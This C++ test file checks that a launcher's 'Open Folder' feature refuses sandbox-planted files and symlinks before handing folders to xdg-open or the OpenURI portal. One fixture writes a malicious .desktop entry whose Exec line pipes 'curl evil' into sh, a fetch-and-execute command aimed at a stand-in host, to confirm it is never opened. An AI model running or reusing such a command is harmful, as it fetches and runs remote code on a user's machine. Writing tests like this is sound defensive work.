// Open Logs and Open Folder hand one of Sober's folders to the desktop. The
// sandbox can put anything in that folder's place: a .desktop file, a page,
// a link to any folder of the user's, or a link in place of "data" above
// it. The desktop would open any of those with the host's default program,
// outside the sandbox. Here a fake xdg-open records what it is handed, and
// a stand-in OpenURI portal on a private bus records the descriptor it gets.

#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <systemd/sd-bus.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <mutex>
#include <optional>
#include <string>
#include <vector>

#include "platform/files.h"
#include "sober/launcher/sober_launcher.h"
#include "sober/launcher/sober_paths.h"
#include "support/eventually.h"
#include "support/fake_program.h"
#include "support/private_bus.h"
#include "support/temp_dir.h"

namespace kv {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;

std::vector<std::string> lines_of(const fs::path& file) {
  std::vector<std::string> out;
  std::ifstream in(file);
  for (std::string line; std::getline(in, line);) out.push_back(line);
  return out;
}

class OpenFolder : public ::testing::Test {
 protected:
  test::TempDir tmp;
  fs::path home = tmp / "home";
  fs::path bin = tmp / "bin";
  fs::path handed = tmp / "xdg-open.handed";
  fs::path outside = home / "Documents";
  sober::SoberPaths paths = sober::SoberPaths::under(home, home / ".config" / "korvanteth");
  fs::path logs = paths.latest_log.parent_path();
  std::optional<test::ScopedEnv> path_env;
  std::optional<test::ScopedEnv> bus_env;

  void SetUp() override {
    test::write_text(outside / "notes.txt", "the user's notes");
    fs::create_directories(paths.root);
    test::write_script(bin, "xdg-open", "printf '%s\\n' \"$@\" >> '" + handed.string() + "'\n");
    path_env.emplace("PATH", bin.string());
    // No session bus unless a test brings one: nothing reaches the real
    // desktop's portal.
    bus_env.emplace("DBUS_SESSION_BUS_ADDRESS", "unix:path=" + (tmp / "no-bus").string());
  }

  // Opens a folder that is really there and waits until xdg-open has it:
  // whatever an earlier call handed over has been recorded by then too.
  std::vector<std::string> handed_after_a_good_open() {
    const fs::path good = paths.root / "config";
    EXPECT_TRUE(sober::open_folder(paths, good).has_value());
    EXPECT_TRUE(kv::test::eventually(
        [&] {
          const auto got = lines_of(handed);
          return std::find(got.begin(), got.end(), good.string()) != got.end();
        },
        20s))
        << "xdg-open was never handed " << good;
    auto got = lines_of(handed);
    std::erase(got, good.string());
    return got;
  }
};

void plant_link(const fs::path& target, const fs::path& at) {
  std::error_code ec;
  fs::remove_all(at, ec);
  fs::create_directories(at.parent_path());
  fs::create_symlink(target, at);
}

TEST_F(OpenFolder, APlantedFileOrLinkIsRefusedAndNothingOutsideIsOpenedOrMade) {
  struct Case {
    const char* name;
    std::function<void()> plant;
    fs::path folder;
    std::string refusal;
  };
  const fs::path overlay = paths.asset_overlay;
  const Case cases[] = {
      {"a .desktop file in place of sober_logs",
       [&] { test::write_text(logs, "[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n"); }, logs,
       "Refusing to open " + logs.string() + ": not a folder"},
      {"a page in place of asset_overlay", [&] { test::write_text(overlay, "<html><script>…</script></html>"); },
       overlay, "Refusing to open " + overlay.string() + ": not a folder"},
      {"sober_logs linked to the user's documents", [&] { plant_link(outside, logs); }, logs,
       "Refusing to follow a link: " + logs.string()},
      {"asset_overlay linked to /", [&] { plant_link("/", overlay); }, overlay,
       "Refusing to follow a link: " + overlay.string()},
      {"data linked outside, overlay missing below it", [&] { plant_link(outside, paths.root / "data"); }, overlay,
       "Refusing to follow a link: " + (paths.root / "data").string()},
      {"data linked outside, logs missing below it", [&] { plant_link(outside, paths.root / "data"); }, logs,
       "Refusing to follow a link: " + (paths.root / "data").string()},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    std::error_code ec;
    fs::remove_all(paths.root / "data", ec);
    fs::remove(handed, ec);
    c.plant();
    const auto before = test::tree_snapshot(home, paths.root);

    auto opened = sober::open_folder(paths, c.folder);
    ASSERT_FALSE(opened.has_value()) << "the planted entry was handed to the desktop";
    EXPECT_EQ(opened.error().text, c.refusal);
    EXPECT_TRUE(opened.error().refused);
    EXPECT_EQ(test::tree_snapshot(home, paths.root), before) << "something was made or changed outside Sober's folder";
    EXPECT_EQ(handed_after_a_good_open(), std::vector<std::string>{}) << "xdg-open was handed the planted entry";
  }
}

TEST_F(OpenFolder, AMissingFolderIsMadeInsideSobersFolderAndHandedToXdgOpen) {
  ASSERT_FALSE(fs::exists(paths.root / "data"));
  auto opened = sober::open_folder(paths, logs);
  ASSERT_TRUE(opened.has_value()) << opened.error().text;
  EXPECT_TRUE(fs::is_directory(fs::symlink_status(logs)));
  ASSERT_TRUE(kv::test::eventually([&] { return !lines_of(handed).empty(); }, 20s));
  EXPECT_EQ(lines_of(handed), std::vector<std::string>{logs.string()});
}

// ---- the OpenURI portal ------------------------------------------------------

struct OpenUriScript {
  std::mutex mu;
  int calls = 0;
  std::string parent_window;
  std::optional<struct stat> folder;  // fstat of the descriptor received
  int flags = 0;                      // its F_GETFL
  std::string method;                 // the OpenURI method called
};

// OpenDirectory shows the folder that holds the item (the file manager opens
// the parent with the item selected); OpenFile opens the folder itself. The
// stand-in answers both alike and records which one was called.
int open_uri_fd(sd_bus_message* m, void* userdata, sd_bus_error*) {
  auto* s = static_cast<OpenUriScript*>(userdata);
  const char* parent = nullptr;
  int fd = -1;
  if (sd_bus_message_read(m, "sh", &parent, &fd) < 0) return -EINVAL;
  struct stat st {};
  const bool got = ::fstat(fd, &st) == 0;
  {
    std::lock_guard lock(s->mu);
    ++s->calls;
    s->method = sd_bus_message_get_member(m);
    s->parent_window = parent;
    if (got) s->folder = st;
    s->flags = ::fcntl(fd, F_GETFL);
  }
  return sd_bus_reply_method_return(m, "o", "/org/freedesktop/portal/desktop/request/1_1/t");
}

const sd_bus_vtable kOpenUri[] = {
    SD_BUS_VTABLE_START(0),
    SD_BUS_METHOD("OpenDirectory", "sha{sv}", "o", open_uri_fd, SD_BUS_VTABLE_UNPRIVILEGED),
    SD_BUS_METHOD("OpenFile", "sha{sv}", "o", open_uri_fd, SD_BUS_VTABLE_UNPRIVILEGED),
    SD_BUS_VTABLE_END,
};

TEST_F(OpenFolder, ThePortalGetsTheOpenedFolderAsADescriptorAndXdgOpenNothing) {
  test::ScopedEnv system_path("PATH", bin.string() + ":/usr/bin:/bin");
  if (!platform::find_on_path("dbus-daemon")) GTEST_SKIP() << "dbus-daemon is not installed";
  test::PrivateBus bus(tmp.path());
  ASSERT_FALSE(bus.address().empty()) << "dbus-daemon gave no address";
  OpenUriScript script;
  std::optional<test::BusService> portal;
  portal.emplace(bus.address(), "org.freedesktop.portal.Desktop", "/org/freedesktop/portal/desktop",
                 "org.freedesktop.portal.OpenURI", kOpenUri, &script);
  ASSERT_TRUE(portal->ready());
  test::ScopedEnv session("DBUS_SESSION_BUS_ADDRESS", bus.address());

  // A planted link never reaches the portal.
  plant_link(outside, logs);
  auto refused = sober::open_folder(paths, logs);
  ASSERT_FALSE(refused.has_value());
  EXPECT_EQ(refused.error().text, "Refusing to follow a link: " + logs.string());
  {
    std::lock_guard lock(script.mu);
    EXPECT_EQ(script.calls, 0) << "the portal was called for a planted link";
  }

  // The overlay, missing until now, is made and handed over as the folder
  // itself.
  auto opened = sober::open_folder(paths, paths.asset_overlay);
  ASSERT_TRUE(opened.has_value()) << opened.error().text;
  struct stat want {};
  ASSERT_EQ(::lstat(paths.asset_overlay.c_str(), &want), 0);
  ASSERT_TRUE(S_ISDIR(want.st_mode));
  {
    std::lock_guard lock(script.mu);
    EXPECT_EQ(script.calls, 1);
    EXPECT_EQ(script.method, "OpenFile") << "OpenDirectory opens the folder above, with this one selected";
    ASSERT_TRUE(script.folder) << "the descriptor the portal got could not be read";
    EXPECT_TRUE(S_ISDIR(script.folder->st_mode));
    EXPECT_EQ(script.folder->st_dev, want.st_dev);
    EXPECT_EQ(script.folder->st_ino, want.st_ino) << "the portal got a descriptor of another folder";
    EXPECT_EQ(script.flags & O_PATH, O_PATH) << "the portal takes only O_PATH descriptors";
  }
  // With the portal gone the next call falls back to xdg-open; whatever
  // xdg-open had been handed before is recorded by the time that one is.
  portal.reset();
  EXPECT_EQ(handed_after_a_good_open(), std::vector<std::string>{}) << "xdg-open was run although the portal answered";
}

}  // namespace
}  // namespace kv
